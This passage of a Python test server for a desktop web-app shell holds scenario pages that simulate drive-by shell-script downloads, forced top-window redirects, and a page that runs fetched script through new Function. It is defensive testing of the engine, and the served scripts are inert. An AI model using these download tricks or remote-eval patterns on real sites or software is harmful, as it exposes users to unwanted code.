  await QM.sleep(500);
  const hidden = document.createElement('iframe');
  hidden.style.display = 'none';
  hidden.src = '/files/own-frame.txt';
  document.body.appendChild(hidden);
  await QM.sleep(500);
  const long = document.createElement('a');
  long.href = '/files/own-long-' + 'g'.repeat(290) + '.txt';
  document.body.appendChild(long);
  long.click();
  await QM.sleep(500);
  QM.report('own-done');
})();
</script>
""")

DRIVE_BY_FRAME = page("drive-by frame", """
<button id="b" style="position:fixed;left:0;top:0;width:400px;height:200px">click</button>
<script>
document.getElementById('b').addEventListener('click', async () => {
  await QM.report('frame-click');
  top.location = 'https://demo.firebaseapp.com/files/drive-by.sh?how=top';
});
(async () => {
  const link = document.createElement('a');
  link.href = '/files/drive-by.sh?how=link';
  link.download = 'drive-by.sh';
  document.body.appendChild(link);
  link.click();
  await QM.sleep(500);
  const blob = document.createElement('a');
  blob.href = URL.createObjectURL(new Blob(['#!/bin/sh\\necho blob\\n'], { type: 'application/octet-stream' }));
  blob.download = 'drive-by-blob.sh';
  document.body.appendChild(blob);
  blob.click();
  await QM.sleep(500);
  const inner = document.createElement('iframe');
  inner.src = '/files/drive-by.sh?how=frame';
  document.body.appendChild(inner);
  await QM.sleep(500);
  await QM.report('drive-by-ready');
  const self = document.createElement('iframe');
  self.src = '/drive-by-self';
  document.body.appendChild(self);
})();
</script>
""")

DRIVE_BY_SELF = page("drive-by self", "<script>location.href = '/files/drive-by.sh?how=self';</script>")

# The engine contract's page: it runs what the test hands it, one piece of script at a
# time, so that each row of the contract is played on the same page.
CONTRACT_PAGE = page("Quillmap engine contract", """
<p>engine contract</p>
<script>
// A poll in flight when a navigation of this page turns into a download may never settle
// in some engines: it is given up after a while, and the next one asks again.
const poll = async () => {
  const abandon = new AbortController();
  const timer = setTimeout(() => abandon.abort(), 3000);
  try { return await fetch('/contract/command', { cache: 'no-store', signal: abandon.signal }); }
  catch (error) { return null; }
  finally { clearTimeout(timer); }
};
(async () => {
  for (;;) {
    const response = await poll();
    if (response && response.status === 200) {
      const command = await response.text();
      try { await (new Function('return (async () => {' + command + '})()'))(); }
      catch (error) { QM.report('command-failed', { command, error: String(error) }); }
    }
    await QM.sleep(150);
  }
})();
</script>
""")

# A frame of another site that calls the page API once it loads.
CONTRACT_CALL_FRAME = page("contract call frame", """
<script>
QM.call('take_deep_links').then((taken) => QM.report('frame-call', { taken }));
</script>
""")

# A product page as a software centre's screenshot shows it: a map of notes, with a
# sidebar and a toolbar, drawn with the page's own markup only (no fonts or images fetched),
# so that every run draws the same picture. It reports once it has been painted.
PRODUCT_PAGE = page("Quillmap", """
<style>
  body { display: grid; grid-template-columns: 240px 1fr; grid-template-rows: 52px 1fr; height: 100vh; color: #1f2933; }
  header { grid-column: 1 / 3; display: flex; align-items: center; gap: 16px; padding: 0 20px; background: #243b53; color: #fff; }
  header b { font-size: 19px; letter-spacing: .5px; }
  header span { background: #334e68; border-radius: 6px; padding: 6px 12px; font-size: 14px; color: #d9e2ec; }
  nav { background: #f0f4f8; padding: 16px 12px; border-right: 1px solid #d9e2ec; }
  nav h2 { font-size: 12px; text-transform: uppercase; color: #627d98; margin: 8px 8px 10px; }
  nav div { padding: 8px 10px; border-radius: 6px; font-size: 15px; margin-bottom: 2px; }
  nav .open { background: #d9e2ec; font-weight: bold; }
  main { position: relative; overflow: hidden; background: #fbfcfd; }
  .note { position: absolute; width: 190px; padding: 12px 14px; border-radius: 10px; background: #fff;
          box-shadow: 0 2px 6px rgba(16, 42, 67, .18); font-size: 14px; line-height: 1.4; }
  .note b { display: block; font-size: 15px; margin-bottom: 4px; }
  svg { position: absolute; inset: 0; width: 100%; height: 100%; }
</style>
<header><b>Quillmap</b><span>Search notes</span><span>Share</span></header>
<nav>
  <h2>Maps</h2>
  <div class="open">Trip to Lisbon</div><div>Reading list</div><div>Garden plan</div><div>Thesis outline</div>
  <h2>Tags</h2>
  <div>travel</div><div>books</div><div>ideas</div>
</nav>
<main>
  <svg><g stroke="#9fb3c8" stroke-width="3" fill="none">
    <path d="M 358 165 C 450 165, 450 85, 540 85"/><path d="M 358 165 C 450 165, 430 295, 520 295"/>
    <path d="M 300 212 C 300 330, 349 380, 349 460"/><path d="M 738 295 C 800 295, 790 435, 860 435"/>
    <path d="M 458 520 C 580 520, 580 650, 700 650"/>
  </g></svg>
  <div class="note" style="left:140px;top:120px;border-top:6px solid #e12d39"><b>Lisbon, 4 days</b>Flights booked; the map has everything else.</div>
  <div class="note" style="left:540px;top:40px;border-top:6px solid #2680c2"><b>Alfama</b>Walk up to the castle early, before the heat.</div>
  <div class="note" style="left:520px;top:250px;border-top:6px solid #3ebd93"><b>Food</b>Pastéis in Belém; grilled sardines by the river.</div>
  <div class="note" style="left:240px;top:460px;border-top:6px solid #f0b429"><b>Day trip</b>Sintra by train: Pena palace and the gardens.</div>
  <div class="note" style="left:860px;top:390px;border-top:6px solid #9446ed"><b>Evenings</b>Fado in a small house; tram 28 back.</div>
  <div class="note" style="left:700px;top:600px;border-top:6px solid #f35627"><b>Packing</b>Light shoes for the hills, a jacket for the boat.</div>
</main>
<script>
QM.frames().then(() => QM.report('painted', { width: innerWidth, height: innerHeight }));
</script>
""")

START_PAGES = {
    "store_screenshot": PRODUCT_PAGE,
    "engine_contract": CONTRACT_PAGE,
    "drive_by_downloads": DRIVE_BY_PAGE,
    "print_gate": PRINT_PAGE,
    "delegated_permissions": DELEGATED_PERMISSIONS_PAGE,
    "framed_product": FRAMED_PRODUCT_START,
    "redirect_traps": REDIRECT_TRAPS_PAGE,
    "permissions": PERMISSIONS_PAGE,
    "activation_token": DEEP_LINKS_PAGE,
    "keys": KEYS_PAGE,
    "offline_start": OFFLINE_REFERENCE_START,
    "small_screen": START_PAGE,
    "untrusted_certificate": START_PAGE,
    "repeated_crashes": START_PAGE,
    "sandbox_refused": START_PAGE,
    "self_check": START_PAGE,
    "accessibility": PERMISSIONS_PAGE,
    "session_end": CONTRACT_PAGE,
    "profile": PROFILE_PAGE,
    "missing_extension": UNJUDGED_PAGE,
    "module_gone": UNJUDGED_PAGE.replace(b"<html>", b"<html data-wait-for='try'>"),
    "hostile_frames": HOSTILE_FRAMES_PAGE,
    "event_isolation": EVENT_ISOLATION_PAGE,
    "start_page": START_PAGE,
    "software_rendering": START_PAGE,
    "startup_trace": START_PAGE,
    "windows_chromium": START_PAGE,
    "close_window": START_PAGE,
    "navigation_links": NAVIGATION_PAGE,
    "navigation_script": NAVIGATION_PAGE,
    "new_windows": NEW_WINDOWS_PAGE,
    "commands": COMMANDS_PAGE,
    "acl_refusals": ACL_PAGE,
    "download_numbered": DOWNLOAD_PAGE.replace(b"<html>", b"<html data-file='report.pdf'>"),
    "download_failed": DOWNLOAD_PAGE.replace(b"<html>", b"<html data-file='broken.zip'>"),
    "offline_page": OFFLINE_PAGE,
    "hidpi": OFFLINE_PAGE,
    "wayland": SIZED_DEEP_LINKS_PAGE,
    "wayland_hidpi": SIZED_DEEP_LINKS_PAGE,
    "deep_links_launch": DEEP_LINKS_PAGE,
    "single_instance": DEEP_LINKS_PAGE,
    "deep_links_system_open": DEEP_LINKS_PAGE,
    "installed_package": DEEP_LINKS_PAGE,
    "deep_links_queue": DEEP_LINK_QUEUE_PAGE,
    "simultaneous_launches": DEEP_LINKS_PAGE,
    "handoff_garbage": DEEP_LINKS_PAGE,
    "handoff_flood": DEEP_LINKS_PAGE,
    "handoff_while_closing": DEEP_LINKS_PAGE,
}


class Site:
    """The server and everything it saw. `config` comes from the scenario:
    name, cases (navigation), offline_page (bytes)."""

    def __init__(self, config, log_dir):
        self.config = config
        self.scenario = config["name"]
        self.log_dir = log_dir
        self.cond = threading.Condition()
        self.requests = []
        self.reports = []
        self.events = []
        self.flags = set()  # raised by the scenario, read by its page at /flag/NAME
        self.commands = []  # script for the engine contract's page, taken in order
        self._cursor = 0
        self._servers = []

    # -- what the scenarios read -------------------------------------------------------

    def wait_for(self, predicate, timeout, what):
        """The first report satisfying `predicate`, waiting at most `timeout` seconds."""
        deadline = time.monotonic() + timeout
        with self.cond:
            while True:
                for report in self.reports:
                    if predicate(report):
                        return report
                remaining = deadline - time.monotonic()
                if remaining <= 0:
                    raise AssertionError(f"timed out after {timeout} s waiting for {what}")
                self.cond.wait(remaining)

    def reports_of(self, kind):
        with self.cond:
            return [r for r in self.reports if r.get("kind") == kind]

    def requests_matching(self, predicate):
        with self.cond:
            return [r for r in self.requests if predicate(r)]

    # -- recording ---------------------------------------------------------------------

    def _append(self, bucket, entry, file_name):
        with self.cond:
            bucket.append(entry)
            self.cond.notify_all()
        with open(f"{self.log_dir}/{file_name}", "a", encoding="utf-8") as log:
            log.write(json.dumps(entry) + "\n")

    def record_request(self, entry):
        self._append(self.requests, entry, "site-requests.jsonl")

    def record_report(self, entry):
        self._append(self.reports, entry, "site-reports.jsonl")

    def record_event(self, entry):
        self._append(self.events, entry, "site-events.jsonl")

    def command(self, script):
        with self.cond:
            self.commands.append(script)

    def next_command(self):
        with self.cond:
            return self.commands.pop(0) if self.commands else None

    def next_case(self):
        cases = self.config.get("cases", [])
        with self.cond:
            index = self._cursor
            self._cursor += 1
        if index >= len(cases):
            return {"done": True}
        return {k: v for k, v in cases[index].items() if k in ("id", "how", "href", "method", "fields", "expect")}

    # -- serving -----------------------------------------------------------------------

    def start(self, cert_file, key_file, https_port=443, http_port=80):
        context = ssl.SSLContext(ssl.PROTOCOL_TLS_SERVER)
        context.load_cert_chain(cert_file, key_file)
        context.set_alpn_protocols(["http/1.1"])
        for port, tls in ((https_port, True), (http_port, False)):
            server = _Server(("127.0.0.1", port), _Handler, self, context if tls else None)
            thread = threading.Thread(target=server.serve_forever, kwargs={"poll_interval": 0.2}, daemon=True)
            thread.start()
            self._servers.append(server)

    def stop(self):
        for server in self._servers:
            server.shutdown()
            server.server_close()
        self._servers = []


class _Server(http.server.ThreadingHTTPServer):
    daemon_threads = True
    allow_reuse_address = True

    def __init__(self, address, handler, site, tls_context):
        self.site = site
        self.tls_context = tls_context
        super().__init__(address, handler)

    def handle_error(self, request, client_address):
        # Connections the engine drops (speculative ones, a download cancelled part-way)
        # are part of normal traffic; keep them out of the test's output.
        import traceback
        with open(f"{self.site.log_dir}/site-errors.log", "a", encoding="utf-8") as log:
            log.write(f"{client_address}: {traceback.format_exc()}\n")

    def get_request(self):
        sock, address = super().get_request()
        if self.tls_context is not None:
            sock.settimeout(10)
            sock = self.tls_context.wrap_socket(sock, server_side=True, do_handshake_on_connect=False)
        return sock, address


class _Handler(http.server.BaseHTTPRequestHandler):
    protocol_version = "HTTP/1.1"
    timeout = 15

    def setup(self):
        super().setup()
        if isinstance(self.connection, ssl.SSLSocket):
            try:
                self.connection.do_handshake()
            except (ssl.SSLZeroReturnError, ssl.SSLEOFError, ConnectionError, TimeoutError):
                raise  # a speculative connection closed unused: not a failure
            except ssl.SSLError as error:
                # The client refused the certificate (an alert), or spoke something else.
                self.server.site.record_event({"event": "tls-failure", "error": str(error)})
                raise

    def log_message(self, *args):
        pass

    @property
    def site(self):
        return self.server.site

    def _host(self):
        host = (self.headers.get("Host") or "").lower()
        return host[:-4] if host.endswith(":443") else host

    def _send(self, status, body=b"", content_type="text/html; charset=utf-8", headers=None):
        self.send_response(status)
        self.send_header("Content-Type", content_type)
        self.send_header("Content-Length", str(len(body)))
        self.send_header("Cache-Control", "no-store")
        for name, value in (headers or {}).items():
            self.send_header(name, value)
        self.end_headers()
        if self.command != "HEAD":
            self.wfile.write(body)

    def do_GET(self):
        self._route()

    def do_HEAD(self):
        self._route()

    def do_POST(self):
        self._route()

    def _route(self):
        tls = isinstance(self.connection, ssl.SSLSocket)
        host = self._host()
        parsed = urllib.parse.urlsplit(self.path)
        path = parsed.path
        query = urllib.parse.parse_qs(parsed.query)
        length = int(self.headers.get("Content-Length") or 0)
        body = self.rfile.read(length) if length else b""

        if path == "/report" and self.command == "POST":
            try:
                entry = json.loads(body.decode("utf-8"))
            except ValueError:
                entry = {"kind": "unreadable", "raw": body.decode("utf-8", "replace")}
            entry["_host"] = host
            entry["_time"] = time.monotonic()
            self.site.record_report(entry)
            return self._send(204)

        self.site.record_request({
            "time": time.monotonic(), "scheme": "https" if tls else "http", "host": host,
            "method": self.command, "path": self.path, "body": body.decode("utf-8", "replace")[:200],
            "dest": self.headers.get("Sec-Fetch-Dest"), "referer": self.headers.get("Referer"),
        })
        return_to_start = self.site.scenario.startswith("navigation") or self.site.scenario == "engine_contract"

        if path == "/" and host == PRODUCT_HOST and tls:
            start = START_PAGES.get(self.site.scenario)
            if start is None:
                return self._send(404, b"no such scenario")
            return self._send(200, start)
        if path.startswith("/flag/"):
            raised = path[len("/flag/"):] in self.site.flags
            return self._send(200 if raised else 204)
        if path == "/next":
            return self._send(200, json.dumps(self.site.next_case()).encode(), "application/json")
        if path == "/redirect":
            return self._send(302, b"", headers={"Location": query.get("to", ["/"])[0]})
        if path.startswith("/t/"):
            return self._send(200, target_page(path[3:], return_to_start))
        if path == "/cookie":
            # The cookie the client sent, then one set by the server that lasts a day.
            sent = self.headers.get("Cookie") or ""
            return self._send(200, sent.encode(), "text/plain",
                              {"Set-Cookie": "server_session=s" + str(int(time.monotonic() * 1000))
                               + "; Max-Age=86400; Secure; HttpOnly; SameSite=Lax"})
        if path == "/permission-frame":
            return self._send(200, PERMISSION_FRAME)
        if path == "/contract/command":
            command = self.site.next_command()
            return self._send(200, command.encode(), "text/plain") if command is not None else self._send(204)
        if path == "/contract-call-frame":
            return self._send(200, CONTRACT_CALL_FRAME)
        if path == "/drive-by-frame":
            return self._send(200, DRIVE_BY_FRAME)
        if path == "/drive-by-self":
            return self._send(200, DRIVE_BY_SELF)
        if path == "/files/drive-by.sh" or (path.startswith("/files/own-") and path.endswith(".txt")):
            name = path[len("/files/"):]
            return self._send(200, f"#!/bin/sh\n# {name} {parsed.query}\n".encode(), "application/octet-stream",
                              {"Content-Disposition": f'attachment; filename="{name}"'})
        if path == "/print-frame":
            return self._send(200, PRINT_FRAME)
        if path == "/delegated-frame":
            return self._send(200, DELEGATED_FRAME)
        if path == "/framer":
            return self._send(200, FRAMER_PAGE)
        if path == "/framed":
            return self._send(200, FRAMED_PRODUCT)
        if path == "/trap-frame":
            return self._send(200, TRAP_FRAME)
        if path == "/hostile-frame":
            return self._send(200, HOSTILE_FRAME)
        if path == "/mailto-frame":
            return self._send(200, MAILTO_FRAME)
        if path == "/thief":
            return self._send(200, THIEF_PAGE)
        if path in ("/acl-frame", "/acl"):
            return self._send(200, ACL_PROBE)
        if path == "/offline-reference":
            return self._send(200, self.site.config["offline_page"])
        if path == "/files/report.pdf":
            return self._send(200, REPORT_PDF, "application/pdf",
                              {"Content-Disposition": 'attachment; filename="report.pdf"'})
        if path == "/files/broken.zip":
            return self._broken_download()
        if path == "/files/endless.zip":
            return self._endless_download()
        if path == "/favicon.ico":
            return self._send(404, b"")
        if path == "/":
            return self._send(200, target_page(f"root-of-{host}", return_to_start))
        return self._send(404, b"not found")

    def _endless_download(self):
        """Headers promise a megabyte; a part comes at once, then a byte a second for as
        long as the client stays (at most a minute)."""
        self.send_response(200)
        self.send_header("Content-Type", "application/zip")
        self.send_header("Content-Disposition", 'attachment; filename="endless.zip"')
        self.send_header("Content-Length", str(BROKEN_ZIP_LENGTH))
        self.end_headers()
        try:
            self.wfile.write(b"PK\x03\x04" + bytes(BROKEN_ZIP_SENT - 4))
            self.wfile.flush()
            for _ in range(60):
                time.sleep(1)
                self.wfile.write(b"\0")
                self.wfile.flush()
        except OSError:
            pass
        self.close_connection = True

    def _broken_download(self):
        """Headers promise a megabyte; the connection is dropped after a part of it."""
        self.send_response(200)
        self.send_header("Content-Type", "application/zip")
        self.send_header("Content-Disposition", 'attachment; filename="broken.zip"')
        self.send_header("Content-Length", str(BROKEN_ZIP_LENGTH))
        self.end_headers()
        self.wfile.write(b"PK\x03\x04" + bytes(BROKEN_ZIP_SENT - 4))
        self.wfile.flush()
        time.sleep(0.5)
        try:
            self.connection.shutdown(socket.SHUT_RDWR)
        except OSError:
            pass
        self.close_connection = True
        self.site.record_event({"event": "download-dropped", "sent": BROKEN_ZIP_SENT, "time": time.monotonic()})
